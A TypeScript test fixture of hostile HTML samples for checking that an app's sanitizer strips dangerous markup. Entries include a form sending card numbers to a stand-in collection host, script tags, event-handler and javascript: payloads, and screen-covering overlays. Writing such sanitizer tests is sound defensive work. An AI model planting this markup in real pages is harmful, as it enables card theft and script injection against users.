/**
 * Outside bodies that tried to take over the app, shared by the tests of every screen that shows
 * outside HTML. `gone` must match nothing once the body is inserted; `kept` is text that stays.
 */
export interface HostileMarkup {
  name: string;
  html: string;
  gone: string;
  kept: string;
}

export const HOSTILE_MARKUP: HostileMarkup[] = [
  {
    name: 'a form that sends what is typed to another site',
    html: '<form action="https://collect.example.net/card" method="post"><input name="card"><button>Pay</button></form>',
    gone: 'form, input',
    kept: 'Pay',
  },
  {
    name: 'other form fields',
    html: '<p>Pick</p><select><option>A</option></select><textarea>note</textarea>',
    gone: 'select, textarea',
    kept: 'Pick',
  },
  {
    name: 'a style element that restyles every screen',
    html: '<style>ion-app { display: none }</style><p>Offer</p>',
    gone: 'style',
    kept: 'Offer',
  },
  {
    name: 'a fixed-position style attribute that covers the screen',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: red">Covered</div>',
    gone: '[style]',
    kept: 'Covered',
  },
  {
    name: 'an image-map link to an outside address',
    html:
      '<img src="https://cdn.example.com/a.png" usemap="#m" alt="Map">' +
      '<map name="m"><area shape="default" href="https://elsewhere.example.net/"></map><p>Tap</p>',
    gone: 'map, area',
    kept: 'Tap',
  },
  {
    name: 'embedded frames and plug-ins',
    html:
      '<iframe src="https://elsewhere.example.net/"></iframe><object data="https://elsewhere.example.net/x"></object>' +
      '<embed src="https://elsewhere.example.net/y"><p>Framed</p>',
    gone: 'iframe, object, embed',
    kept: 'Framed',
  },
  {
    name: 'scripts, handlers and script addresses',
    html:
      '<script>window.ran = true</script><img src="x.png" onerror="window.ran = true">' +
      '<a href="javascript:window.ran = true">Run</a><button onclick="window.ran = true">Go</button>',
    gone: 'script, [onerror], [onclick], a[href]',
    kept: 'RunGo',
  },
  {
    name: 'a popover shown in the top layer above every screen',
    html: '<button popovertarget="p">Open</button><div popover id="p">Over everything</div>',
    gone: '[popover], [popovertarget]',
    kept: 'Over everything',
  },
  {
    name: 'a modal dialog opened by a command button',
    html: '<button command="show-modal" commandfor="d">Open</button><dialog id="d"><p>Modal</p></dialog>',
    gone: 'dialog, [command], [commandfor]',
    kept: 'Modal',
  },
  {
    name: 'an SVG link',
    html: '<svg><a href="https://elsewhere.example.net/"><text>Away</text></a></svg><p>Plain</p>',
    gone: 'svg, a',
    kept: 'Plain',
  },
];
